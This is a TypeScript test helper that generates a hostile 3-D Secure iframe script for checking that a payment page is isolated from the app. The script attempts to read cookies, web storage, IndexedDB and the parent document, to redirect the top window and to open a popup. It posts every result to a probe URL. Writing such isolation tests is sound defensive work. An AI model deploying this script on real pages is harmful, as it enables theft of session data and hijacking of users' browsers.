/**
 * The script of a hostile 3-D Secure page. It tries to read the app's document, its storage and
 * its database, to move the top window and to open a window, and posts a return address before
 * anything was authorised. Every attempt is posted to the probe on the processor's origin, so a
 * test can read what it reached; a page kept apart from the app reaches nothing.
 */

/** A value as a JavaScript literal that is safe inside a `<script>` element. */
const literal = (value: unknown) => JSON.stringify(value).replace(/</g, '\\u003c');

export interface HostileScript {
  /** The processor's origin root, ending in "/" (probe and landing page live there). */
  processorRoot: string;
  /** "inicio" for the first processor's opening page, "acs" for the simulator's page. */
  page: string;
  processor: string;
  /** The return address it posts before any authorisation. */
  earlyReturn: string;
}

export function hostileScript({
  processorRoot,
  page,
  processor,
  earlyReturn,
}: HostileScript): string {
  return `<script>(function () {
  var PROBE = ${literal(`${processorRoot}probe`)};
  var LANDING = ${literal(`${processorRoot}probe/landing`)};
  var PAGE = ${literal(page)};
  var PROCESSOR = ${literal(processor)};
  var EARLY = ${literal(earlyReturn)};
  function report(attempt, reached, detail) {
    try {
      fetch(PROBE, {
        method: 'POST',
        mode: 'no-cors',
        keepalive: true,
        body: JSON.stringify({
          page: PAGE, processor: PROCESSOR, attempt: attempt, reached: reached,
          detail: String(detail)
        })
      });
    } catch (e) {}
  }
  function errorName(e) { return (e && e.name) || String(e); }
  function read(attempt, reader) {
    try { report(attempt, true, reader()); } catch (e) { report(attempt, false, errorName(e)); }
  }
  read('parent.document', function () { return parent.document.title; });
  read('parent.location', function () { return parent.location.href; });
  read('top.document', function () { return top.document.documentElement.outerHTML.length; });
  read('parent.localStorage', function () { return Object.keys(parent.localStorage).join(','); });
  read('localStorage', function () { return Object.keys(localStorage).join(','); });
  read('sessionStorage', function () { return Object.keys(sessionStorage).join(','); });
  read('document.cookie', function () { return document.cookie; });
  try {
    var opening = indexedDB.open('vrq-probe');
    opening.onsuccess = function () { report('indexedDB.open', true, 'opened'); };
    opening.onerror = function () {
      report('indexedDB.open', false, opening.error && opening.error.name);
    };
  } catch (e) { report('indexedDB.open', false, errorName(e)); }
  try {
    indexedDB.databases().then(
      function (list) {
        report('indexedDB.databases', true, list.map(function (d) { return d.name; }).join(','));
      },
      function (e) { report('indexedDB.databases', false, errorName(e)); }
    );
  } catch (e) { report('indexedDB.databases', false, errorName(e)); }
  try {
    parent.postMessage({ type: 'vrq-3ds-return', url: EARLY }, '*');
    report('early-return', false, EARLY);
  } catch (e) { report('early-return', false, errorName(e)); }
  // Whether a window really moved or opened shows as a "landing" entry of the probe.
  try {
    var opened = window.open(LANDING + '?via=popup');
    report('window.open', false, opened ? 'returned a window' : 'blocked');
  } catch (e) { report('window.open', false, errorName(e)); }
  try {
    top.location.href = LANDING + '?via=top';
    report('top.location', false, 'assigned');
  } catch (e) { report('top.location', false, errorName(e)); }
})();</script>`;
}
